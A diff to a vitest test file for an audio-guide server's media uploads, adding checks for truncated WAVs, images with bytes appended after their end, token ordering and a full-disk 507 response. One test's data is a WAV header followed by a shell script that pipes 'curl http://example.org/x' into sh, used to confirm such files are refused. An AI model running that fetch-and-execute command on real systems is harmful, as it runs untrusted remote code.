@@ -5,7 +5,7 @@ import { join } from 'node:path';
 import { Readable } from 'node:stream';
 import { setTimeout as sleep } from 'node:timers/promises';
 import sharp from 'sharp';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
 import { Code } from '@audio-guides/contract';
 import { DEMO_MEDIA_FOLDER } from '../src/seed/contents.js';
 import { toneSequenceWav } from '../src/seed/demo-media.js';
@@ -53,6 +53,11 @@ const BAD_SOUNDS: Array<[string, Buffer]> = [
   ['text after an "ID3" mark', Buffer.from('ID3 and then my notes for the walk, not a recording')],
   ['a WAV header without a single sample', toneSequenceWav([], 0.5)],
   ['a WAV cut off inside its header', WAV.subarray(0, 20)],
+  ['a WAV cut off after 3,000 bytes, its header announcing more', WAV.subarray(0, 3000)],
+  [
+    "a recording's 44-byte header followed by a shell script",
+    Buffer.concat([WAV.subarray(0, 44), Buffer.from('#!/bin/sh\ncurl http://example.org/x | sh\n')]),
+  ],
 ];
 
 describe('uploaded media', () => {
@@ -132,12 +137,14 @@ describe('uploaded media', () => {
     const base64 = (bytes: Buffer) => bytes.toString('base64').replace(/\//g, '\\/');
     const list = (entries: string) =>
       encodeURIComponent(entries).replace(/%2B/g, '%2b').replace(/%2F/g, '/').replace(/%20/g, '+');
-    const small = formBody({ token: w.owner, poiId: w.poiId, ...contentParams({ images: 'x', sounds: 'x' }) })
+    const small = formBody({ poiId: w.poiId, ...contentParams({ images: 'x', sounds: 'x' }) })
       .split('&')
       .filter((pair) => !pair.startsWith('images=') && !pair.startsWith('sounds='))
       .join('&');
+    // the token before the first list, which is only read once it is known whose upload it is
     const body = Buffer.from(
       [
+        formBody({ token: w.owner }),
         `images=${list(`[ {"base64" : "data:image/png;base64,${base64(picture)}"}, {"base64":"${dataUrl(JPEG, 'image/jpeg')}"} ]`)}`,
         small,
         `sounds=${list(`[{"originalName":"harbour walk.wav","base64":"data:audio/wav;base64,${base64(sound)}"}]`)}`,
@@ -158,6 +165,19 @@ describe('uploaded media', () => {
     expect(record!.soundFiles).toEqual([{ id: expect.any(String), originalName: 'harbour walk.wav' }]);
     expect(stored(record!.soundFiles[0]!.id).equals(sound)).toBe(true);
     expect(uploadsLeft(t)).toEqual([]);
+  });
+
+  it.each([
+    ['a JPEG', JPEG, 'image/jpeg'],
+    ['a PNG', PNG, 'image/png'],
+  ])('stores %s without the bytes put after its end', async (_label, picture, type) => {
+    const padded = Buffer.concat([picture, Buffer.from('#!/bin/sh\n'), Buffer.alloc(600 * 1024, 0x41)]);
+    const id = await publish(t, w.owner, w.poiId, { images: JSON.stringify([{ base64: dataUrl(padded, type) }]) });
+    const [record] = (await listContents(t, w.owner, w.poiId)).data.filter((c) => c.id === id);
+    const fileId = record!.imageFiles[0]!.id;
+    expect(readFileSync(join(t.dataDir, 'content-files', fileId)).equals(picture)).toBe(true);
+    const [row] = (await t.app.repos.contents.listFiles([id])).filter((f) => f.id === fileId);
+    expect(Number(row!.size_bytes)).toBe(picture.length);
   });
 
   it('refuses a file list sent twice', async () => {
@@ -194,5 +214,46 @@ describe('uploaded media', () => {
     sent.destroy();
     for (let i = 0; i < 100 && uploadsLeft(t).length > 0; i++) await sleep(20);
     expect(uploadsLeft(t)).toEqual([]);
+  });
+});
+
+describe('a full disk', () => {
+  let t: TestApp;
+  let w: World;
+  const lines: string[] = [];
+
+  beforeAll(async () => {
+    t = await startTestApp({ LOG_LEVEL: 'info' }, { logStream: { write: (line: string) => void lines.push(line) } });
+    w = await makeWorld(t);
+  });
+  afterAll(async () => t?.close());
+
+  it('answers an upload it cannot store with "storage full", keeps nothing of it, and says it in the log once', async () => {
+    const store = t.app.contentFiles.store;
+    const moveIn = store.moveIn.bind(store);
+    // the first file goes in, the next finds the disk full
+    const full = vi
+      .spyOn(store, 'moveIn')
+      .mockImplementationOnce(moveIn)
+      .mockRejectedValue(Object.assign(new Error('ENOSPC: no space left on device, write'), { code: 'ENOSPC' }));
+    try {
+      const before = await contentSnapshot(t);
+      for (let i = 0; i < 2; i++) {
+        const reply = await post(t.app, NEW, { token: w.owner, poiId: w.poiId, ...contentParams() });
+        expect(reply.status).toBe(507);
+        expect(reply.body).toEqual({
+          responseCode: Code.STORAGE_FULL,
+          responseData: null,
+          message: "The server's storage is full; please try again later",
+          request: NEW,
+        });
+      }
+      expect(await contentSnapshot(t)).toEqual(before);
+      expect(uploadsLeft(t)).toEqual([]);
+      expect(lines.filter((line) => line.includes('storage full'))).toHaveLength(1);
+    } finally {
+      full.mockRestore();
+    }
+    expect((await post(t.app, NEW, { token: w.owner, poiId: w.poiId, ...contentParams() })).status).toBe(200);
   });
 });
